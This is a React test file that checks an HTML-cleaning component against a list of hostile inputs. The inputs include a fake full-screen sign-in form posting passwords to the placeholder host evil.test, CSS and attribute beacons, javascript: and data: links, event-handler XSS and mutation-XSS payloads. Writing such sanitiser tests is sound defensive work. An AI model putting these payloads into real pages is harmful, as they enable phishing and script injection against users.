import { fireEvent, render } from '@testing-library/react';
import { beforeEach, describe, expect, test, vi } from 'vitest';
import type { FakePlatform } from '@/core/platform/fake';
import { visibleToast } from '@/core/ui/toast';
import { startTestApp } from '@/test/app';
import { HtmlContent } from './HtmlContent';

let platform: FakePlatform;

beforeEach(async () => {
  platform = await startTestApp();
  vi.spyOn(console, 'debug').mockImplementation(() => {});
});

function renderHtml(html: string, options: { plain?: boolean } = {}) {
  const { container } = render(<HtmlContent html={html} plain={options.plain} />);
  const content = container.querySelector('[data-html]');
  if (content === null) throw new Error('no content');
  return content;
}

// Every payload points at this host; none of it may survive.
const outside = 'evil.test';

const hostileCorpus: [string, string][] = [
  [
    'a full-screen sign-in form posting to an outside host',
    `<p>Hello</p><form action="https://${outside}/steal" method="post" style="position:fixed;inset:0;z-index:9999">
      <p>Session expired, sign in</p><input name="email"><input type="password" name="password">
      <button type="submit">Sign in</button></form>`,
  ],
  ['a button with its own form address', `<button formaction="https://${outside}/go" type="submit">Go</button>`],
  [
    'an image map over the whole screen',
    `<img src="https://shop.test/map.png" usemap="#m"><map name="m"><area shape="rect" coords="0,0,390,844" href="https://${outside}/area"></map>`,
  ],
  ['a fixed overlay', '<div style="position: fixed; top: 0; left: 0; width: 100vw; height: 100vh; z-index: 99999; background: white">Blocked</div>'],
  ['a style element after the first node', '<p>Hi</p><style>body { display: none } #root { visibility: hidden }</style>'],
  ['a style element that imports an outside sheet', `<p>Hi</p><style>@import url(https://${outside}/a.css);</style>`],
  ['CSS url() in a style attribute', `<p style="color: red; background-image: url(https://${outside}/bg.png)">Text</p>`],
  ['url() posing as a colour', `<span style="color: url(https://${outside}/c)">Text</span>`],
  ['a list marker from an outside host', `<ul style="list-style: url('https://${outside}/dot.png')"><li>One</li></ul>`],
  ['an autoplaying video with a poster', `<video autoplay muted src="https://${outside}/v.mp4" poster="https://${outside}/p.png"></video>`],
  ['an autoplaying audio', `<audio autoplay src="https://${outside}/a.mp3"></audio>`],
  ['a video fed from source elements', `<video autoplay><source src="https://${outside}/v.webm"><track src="https://${outside}/t.vtt"></video>`],
  ['a picture set from an outside host', `<img src="https://shop.test/a.png" srcset="https://${outside}/big.png 2x">`],
  ['legacy background attributes', `<table background="https://${outside}/t.png"><tr><td background="https://${outside}/td.png">Cell</td></tr></table>`],
  [
    'link, meta refresh and base',
    `<link rel="stylesheet" href="https://${outside}/s.css"><meta http-equiv="refresh" content="0;url=https://${outside}/"><base href="https://${outside}/">`,
  ],
  ['embedded frames and objects', `<iframe src="https://${outside}/f"></iframe><object data="https://${outside}/o"></object><embed src="https://${outside}/e">`],
  ['an SVG image', `<svg><image href="https://${outside}/s.png"></image></svg>`],
  ['an image button', `<input type="image" src="https://${outside}/i.png">`],
  ['the app\'s own class names and ids', '<div class="app-theme loading-overlay" id="root">Text</div>'],
  ['a link that pings an outside host', `<a href="https://shop.test/page" target="_top" ping="https://${outside}/ping">Page</a>`],
  ['a script that navigates', `<script>window.top.location = 'https://${outside}'</script>`],
  ['an image error handler', `<img src="x" onerror="location = 'https://${outside}'">`],
  ['an SVG load handler', '<svg onload="alert(1)"><circle r="5"></circle></svg>'],
  ['a script link', '<a href="javascript:alert(1)">Tap</a>'],
  ['a script link with a tab inside the scheme', '<a href="jav&#x09;ascript:alert(1)">Tap</a>'],
  ['a data link holding a page', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">Tap</a>'],
  ['a toggle handler', '<details open ontoggle="alert(1)"><summary>More</summary></details>'],
  ['a body load handler', '<body onload="alert(1)"><p>Text</p></body>'],
  ['a focus handler on an autofocused field', '<input autofocus onfocus="alert(1)">'],
  ['mutation through MathML and style', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
  ['mutation through noscript', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
  ['a frame document', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
  ['a CSS expression', '<div style="width: expression(alert(1))">Text</div>'],
];

const activeElements = 'form, input, button, select, textarea, option, area, map, iframe, frame, object, embed, video, audio, source, track, style, link, meta, base, svg, math, script, noscript, template, details';
const activeAttribute = /^(?:on.*|action|formaction|srcset|poster|background|usemap|autoplay|class|id|target|ping|srcdoc|data|xlink:href|autofocus)$/i;

describe('HtmlContent with hostile server HTML', () => {
  test.each(hostileCorpus)('%s: nothing navigates, covers the page or reaches an outside host', (_, html) => {
    const content = renderHtml(html);

    expect(content.querySelectorAll(activeElements)).toHaveLength(0);
    const elements = [...content.querySelectorAll('*')];
    for (const element of elements) {
      for (const { name } of element.attributes) expect(name).not.toMatch(activeAttribute);
      const style = element.getAttribute('style') ?? '';
      expect(style).not.toMatch(/position|url\(|expression|background|inset|z-index|display|visibility/i);
    }
    expect(content.innerHTML).not.toContain(outside);
    expect(content.textContent).not.toContain('Session expired');

    // Every tap stays in the app; a link leaves only through the outside-link opener.
    for (const element of elements) {
      const isLink = element.closest('a') !== null;
      expect(fireEvent.click(element)).toBe(!isLink);
    }
    expect(platform.urlLauncher.opened.filter((link) => link.includes(outside))).toEqual([]);
  });

  test('harmless formatting still shows, with only tinting and alignment kept from styles', () => {
    const content = renderHtml(`
      <h2>Terms</h2>
      <p>Read <b>this</b>, <i>that</i> and <u>more</u><br>on a new line.</p>
      <ul><li>One</li><li>Two</li></ul>
      <table><thead><tr><th>Size</th></tr></thead><tbody><tr><td colspan="2">Large</td></tr></tbody></table>
      <p style="color: #DD3444; text-align: center; font-weight: bold; font-style: italic; position: fixed; top: 0">Red</p>
      <a href="https://shop.test/terms" title="Terms page"><img src="https://shop.test/logo.png" alt="Logo" width="120" height="40"></a>
    `);

    expect(content.querySelector('h2')?.textContent).toBe('Terms');
    expect(content.querySelectorAll('b, i, u, br')).toHaveLength(4);
    expect(content.querySelectorAll('li')).toHaveLength(2);
    expect(content.querySelector('td')?.getAttribute('colspan')).toBe('2');
    expect(content.querySelector('th')?.textContent).toBe('Size');
    expect(content.querySelector('p[style]')?.getAttribute('style')).toBe(
      'color: #DD3444; text-align: center; font-weight: bold; font-style: italic',
    );
    const picture = content.querySelector('a[href="https://shop.test/terms"] img');
    expect(picture?.getAttribute('src')).toBe('https://shop.test/logo.png');
    expect(picture?.getAttribute('alt')).toBe('Logo');
  });
});

describe('HtmlContent taps', () => {
  test.each([
    ['a link', '<a href="https://shop.test/sale">Sale</a>', 'Sale', 'https://shop.test/sale'],
    ['a picture inside a link', '<a href="mailto:help@shop.test"><img alt="Mail us" src="https://shop.test/m.png"></a>', 'Mail us', 'mailto:help@shop.test'],
  ])('%s opens outside the app and the page stays', (_, html, label, opened) => {
    const content = renderHtml(html);
    const target = content.querySelector(`[alt="${label}"]`) ?? [...content.querySelectorAll('a')].find((a) => a.textContent === label);
    if (!target) throw new Error('no target');
    expect(fireEvent.click(target)).toBe(false);
    expect(platform.urlLauncher.opened).toEqual([opened]);
  });

  test.each([
    ['an anchor without a URL', '<a>Terms</a>'],
    ['a script link, whose address is dropped', '<a href="javascript:alert(1)">Terms</a>'],
  ])('%s shows "Url not found!" and the page stays', async (_, html) => {
    const content = renderHtml(html);
    const link = content.querySelector('a');
    if (!link) throw new Error('no link');
    expect(fireEvent.click(link)).toBe(false);
    await vi.waitFor(() => expect(visibleToast.value?.text).toBe('Url not found!'));
    expect(platform.urlLauncher.opened).toEqual([]);
  });

  test('in a plain view a link tap does nothing at all', () => {
    const content = renderHtml('<a href="https://shop.test/sale">Sale</a>', { plain: true });
    const link = content.querySelector('a');
    if (!link) throw new Error('no link');
    expect(fireEvent.click(link)).toBe(false);
    expect(platform.urlLauncher.opened).toEqual([]);
  });

  test('a submit from inside the view is cancelled', () => {
    const content = renderHtml('<p>Text</p>');
    // Forms never survive cleaning; should one ever appear, it still cannot send the page away.
    const form = document.createElement('form');
    content.append(form);
    expect(fireEvent.submit(form)).toBe(false);
  });
});
